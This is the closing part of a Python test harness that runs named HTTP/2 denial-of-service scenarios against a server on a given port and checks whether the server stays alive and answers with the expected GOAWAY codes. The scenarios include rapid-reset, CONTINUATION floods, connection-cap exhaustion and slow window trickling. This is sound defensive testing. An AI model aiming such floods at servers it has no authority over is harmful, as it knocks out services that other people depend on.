        got = "GOAWAY " + code_name(att.goaway) if att.goaway is not None else (
            "closed without a GOAWAY" if att.closed else "still open after 3 s")
        wanted = code_name(expected) if expected is not None else "ignored, still open"
        c.line(name, f"{got} (expected {wanted})")
        c.check(att.goaway == expected and (expected is not None or not att.closed), f"{name}: {got}")
        att.close()
    report_others(c, light)
    return c.finish()


CASE_FUNCTIONS = {
    "window-trickle": case_window_trickle,
    "unread-200": case_unread_many,
    "big-uploads": case_big_uploads,
    "abandoned-trips": case_abandoned_trips,
    "trips-then-light": case_trips_then_light,
    "reset-churn": case_reset_churn,
    "held-streams": case_held_streams,
    "concurrent-150": case_concurrent_light,
    "deadline-storm": case_deadline_storm,
    "continuation-split": case_continuation_split,
    "empty-data": case_empty_data,
    "protocol-errors": case_protocol_errors,
}


def main():
    parser = argparse.ArgumentParser(description=__doc__, formatter_class=argparse.RawDescriptionHelpFormatter)
    parser.add_argument("--port", type=int, required=True)
    parser.add_argument("--pid", type=int, required=True)
    parser.add_argument("--idle", type=int, default=3000)
    parser.add_argument("--cap-extra", type=int, default=0,
                        help="connections opened beyond the cap in the cap attack (0: skip)")
    parser.add_argument("--log", default="", help="the server's log, for counting its WARN lines")
    parser.add_argument("--preface-cap", type=int, default=300, help="connections of the preface-cap attack")
    parser.add_argument("--places", default="", help="orven-graph-gen's places file, for unread-answers and the cases")
    parser.add_argument("--probe", default="StopNavigation", choices=["StopNavigation", "PlanRoute"],
                        help="the call that probes the server (PlanRoute needs --places)")
    parser.add_argument("--window-run", type=float, default=90.0, help="window-trickle: seconds it runs")
    parser.add_argument("--window-every", type=float, default=30.0,
                        help="window-trickle: seconds between its 1-byte WINDOW_UPDATEs")
    parser.add_argument("--hold", type=float, default=30.0, help="unread-200: seconds the answers stay unread")
    parser.add_argument("--upload-limit", type=float, default=120.0, help="big-uploads: seconds at most")
    parser.add_argument("--churn-run", type=float, default=15.0, help="reset-churn: seconds it runs")
    parser.add_argument("--hold-streams", type=float, default=20.0, help="held-streams: seconds they are held")
    parser.add_argument("--storm-run", type=float, default=20.0, help="deadline-storm: seconds it runs")
    parser.add_argument("--empty-run", type=float, default=16.0, help="empty-data: seconds it runs")
    parser.add_argument("attacks", nargs="*")
    args = parser.parse_args()
    if args.probe == "PlanRoute":
        if not args.places:
            parser.error("--probe PlanRoute needs --places")
        PROBE["method"], PROBE["body"] = "PlanRoute", short_plan_route(args.places)
    server = Server(args.pid)
    CASES["places"], CASES["opts"] = args.places, args
    if args.places:
        trip(1)  # fills the zigzag once, before any thread wants it
    if "cases" in args.attacks:
        at = args.attacks.index("cases")
        args.attacks[at:at + 1] = list(CASE_FUNCTIONS)
    attacks = args.attacks or ["idle", "idle-preface", "unopened-data", "opened-data", "padding-unread",
                               "continuation"]
    ok = True
    for attack in attacks:
        if attack == "idle":
            ok &= attack_idle(args.port, server, args.idle, preface=False)
        elif attack == "idle-preface":
            ok &= attack_idle(args.port, server, args.idle, preface=True)
        elif attack == "cap":
            ok &= attack_cap(args.port, server, args.cap_extra)
        elif attack == "unopened-data":
            ok &= attack_unopened_data(args.port, server, 1_000_000)
        elif attack == "opened-data":
            ok &= attack_opened_data(args.port, server, 300)
        elif attack.startswith("opened-data:"):
            connections, streams = attack.split(":")[1].split("x")
            ok &= attack_opened_data(args.port, server, int(connections), int(streams))
        elif attack == "padding-unread":
            ok &= attack_padding_unread(args.port, server, 33)
        elif attack == "continuation":
            ok &= attack_continuation(args.port, server, 200)
        elif attack == "rapid-reset":
            ok &= attack_rapid_reset(args.port, server, args.log)
        elif attack == "bodiless":
            ok &= attack_bodiless(args.port, server)
        elif attack == "zero-window":
            ok &= attack_zero_window(args.port, server)
        elif attack == "preface-cap":
            ok &= attack_preface_cap(args.port, server, args.preface_cap)
        elif attack == "unread-answers":
            if not args.places:
                parser.error("unread-answers needs --places")
            ok &= attack_unread_answers(args.port, server, args.places)
        elif attack in CASE_FUNCTIONS:
            if not args.places:
                parser.error(f"{attack} needs --places")
            # Whatever happens to the server or the clients, the case ends.
            watchdog = threading.Timer(300.0 + args.window_run + args.upload_limit, lambda: (
                print(f"{attack}: did not end in time; stopping", flush=True), os._exit(3)))
            watchdog.daemon = True
            watchdog.start()
            ok &= CASE_FUNCTIONS[attack](args.port, server, args.log, args)
            watchdog.cancel()
        else:
            parser.error(f"unknown attack {attack}")
        if not server.alive():
            print("the server is gone", flush=True)
            return 1
        time.sleep(0.5)
    call = timed_call(args.port)
    print(f"server alive; a call on a new connection at the end: {call_text(call)}")
    return 0 if ok and call is not None else 1


if __name__ == "__main__":
    sys.exit(main())
